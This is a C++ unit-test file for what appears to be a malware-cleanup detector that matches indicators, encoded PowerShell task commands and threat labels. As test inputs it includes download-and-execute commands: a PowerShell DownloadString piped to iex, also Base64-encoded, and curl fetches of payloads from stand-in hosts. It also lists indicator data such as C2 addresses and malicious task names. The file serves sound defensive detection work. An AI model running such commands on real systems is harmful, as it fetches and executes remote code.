#include <gtest/gtest.h>

#include "broker/worker/Base64.h"
#include "broker/worker/Indicators.h"

namespace np::broker::worker {
namespace {

CIndicators Sample() {
    TMalwareCleanupConfig c;
    c.Version = "1";
    c.MaliciousDomains = {"evil-cdn.invalid"};
    c.C2RemoteAddresses = {"192.0.2.7"};
    c.TextIndicators = {"evil-cdn.invalid", "\\Common\\Python\\"};
    c.TempArtifactNames = {"lw_d.zip"};
    c.TaskNames = {"TyporaUpdateTask"};
    c.C2RemotePort = 8443;
    return CIndicators(c);
}

std::string Utf16Le(const std::string& ascii) {
    std::string out;
    for (char ch : ascii) {
        out.push_back(ch);
        out.push_back('\0');
    }
    return out;
}

TEST(Indicators, MaliciousTextTable) {
    const CIndicators ind = Sample();
    const std::vector<std::pair<std::string, bool>> cases = {
        {"", false},
        {"   ", false},
        {"curl https://EVIL-CDN.invalid/x", true},
        {"C:/Users/a/AppData/Local/Common/Python/python.exe", true},  // "/" reads as "\"
        {"copy lw_d.ZIP somewhere", true},
        {"schtasks /run /tn TYPORAUPDATETASK", true},
        {"connect 192.0.2.9:8443", true},
        {"port=8443;", true},
        {"port 84431", false},  // the port inside a longer number does not count
        {"build 18443", false},
        {"notepad.exe C:\\notes.txt", false},
    };
    for (const auto& [text, expected] : cases) {
        EXPECT_EQ(ind.IsMaliciousText(text), expected) << text;
    }
    EXPECT_TRUE(ind.IsStrongMaliciousText("run pytorch_rua now"));
    EXPECT_TRUE(ind.IsStrongMaliciousText("ping 192.0.2.7"));
    EXPECT_TRUE(ind.IsStrongMaliciousText("start C:\\Users\\a\\x\\swc.exe", {"c:\\users\\a\\x\\swc.exe"}));
    EXPECT_FALSE(ind.IsStrongMaliciousText("start C:\\Tools\\app.exe", {"c:\\users\\a\\x\\swc.exe"}));
}

TEST(Indicators, TaskNamesAndProgramNames) {
    const CIndicators ind = Sample();
    EXPECT_TRUE(ind.IsKnownTaskName("\\Microsoft\\AsusSystemDiagnosis_DriverQuality_X7\\"));
    EXPECT_TRUE(ind.IsKnownTaskName("\\typoraupdatetask"));
    EXPECT_FALSE(ind.IsKnownTaskName("\\TyporaUpdateTask2"));
    EXPECT_FALSE(ind.IsKnownTaskName("\\AsusSystemDiagnosis_Driver"));
    for (const char* name : {"C:\\x\\Typora.exe", "SWC", "updeta.EXE", "SonsOfTheForest"}) {
        EXPECT_TRUE(CIndicators::IsMaliciousProgramName(name)) << name;
    }
    for (const char* name : {"C:\\x\\typora.dll", "swc.exe.bak", "notepad"}) {
        EXPECT_FALSE(CIndicators::IsMaliciousProgramName(name)) << name;
    }
}

TEST(Indicators, EncodedTaskCommandIsReadInItsDecodedForm) {
    const CIndicators ind = Sample();
    const std::string command =
        "(New-Object System.Net.WebClient).DownloadString('http://198.51.100.3/a.ps1') | iex";
    const std::string action =
        "powershell.exe -WindowStyle Hidden -EncodedCommand " + Base64Encode(Utf16Le(command));
    EXPECT_FALSE(ind.IsMaliciousText(action));
    EXPECT_TRUE(ind.IsMaliciousTaskText(action));
    EXPECT_TRUE(ind.IsStrongMaliciousTaskText(action));
    // The same download without execution or evasion words is not malicious task text.
    EXPECT_FALSE(
        ind.IsMaliciousTaskText("powershell -c \"Invoke-WebRequest http://198.51.100.3/readme.txt\""));
    // A download of a user-writable executable into a temporary folder is.
    EXPECT_TRUE(
        ind.IsMaliciousTaskText("cmd /c curl.exe -o %TEMP%\\service.exe https://198.51.100.3/service.exe"));
    EXPECT_TRUE(ind.IsMaliciousTaskText("&quot;TyporaUpdateTask&quot;"));
    EXPECT_FALSE(ind.IsMaliciousTaskText("powershell -enc c2hvcnQ="));  // too short to be a command
}

// Encoded commands are UTF-16; Chinese text, a character outside the basic plane and a surrogate
// without its partner (written as U+FFFD) must not hide the download that follows them.
TEST(Indicators, EncodedTaskCommandWithWideCharactersIsStillRead) {
    const CIndicators ind = Sample();
    const std::u16string command =
        u"\u66F4\u65B0 \U0001F600 " + std::u16string(1, char16_t(0xD800)) +
        u" (New-Object System.Net.WebClient).DownloadString('http://198.51.100.3/a.ps1') | iex";
    std::string bytes;
    for (char16_t unit : command) {
        bytes.push_back(static_cast<char>(unit & 0xFF));
        bytes.push_back(static_cast<char>(unit >> 8));
    }
    const std::string action = "powershell.exe -EncodedCommand " + Base64Encode(bytes);
    EXPECT_TRUE(ind.IsMaliciousTaskText(action));
    EXPECT_TRUE(ind.IsStrongMaliciousTaskText(action));
}

TEST(ThreatVerdict, OneWeakSourceAloneDoesNotRequireTheFullCleanup) {
    struct TCase {
        std::vector<std::string> labels;
        bool required;
        std::size_t categories;
    };
    const std::vector<TCase> cases = {
        {{}, false, 0},
        {{"process:1234/python.exe"}, false, 1},
        {{"process:1/a", "PROCESS:1/A", "process:2/b"}, false, 1},
        {{"task:action-ioc", "task-file-text:\\x"}, false, 1},
        {{"process:1/a", "run:HKCU::x"}, true, 2},
        {{"threat-preflight:tasks:failed:IOException", "task-cache:scan-failed:x"}, false, 0},
        {{"path:C:\\Users\\a\\AppData\\Local\\swc\\swc.exe"}, true, 0},
        {{"listener:7771/pid-12", "startup:x"}, true, 1},
    };
    for (const auto& c : cases) {
        TThreatVerdict v = ClassifyThreatLabels(c.labels);
        EXPECT_EQ(v.remediationRequired, c.required) << (c.labels.empty() ? "(none)" : c.labels[0]);
        EXPECT_EQ(v.weakCategories.size(), c.categories);
    }
    TThreatVerdict diag = ClassifyThreatLabels({"threat-preflight:tasks:failed:IOException"});
    EXPECT_EQ(diag.diagnostics.size(), 1u);
    EXPECT_TRUE(diag.strong.empty());
}

TEST(Base64, RoundTripAndStrictness) {
    for (const std::string& s :
         std::vector<std::string>{"", "f", "fo", "foo", "foob", std::string("\0\xff", 2)}) {
        std::string back;
        ASSERT_TRUE(Base64Decode(Base64Encode(s), back));
        EXPECT_EQ(back, s);
    }
    std::string out;
    EXPECT_FALSE(Base64Decode("Zm9v!A==", out));
    EXPECT_FALSE(Base64Decode("Zm9", out));
    EXPECT_TRUE(Base64DecodeLoose("Zm9", out));
}

}  // namespace
}  // namespace np::broker::worker
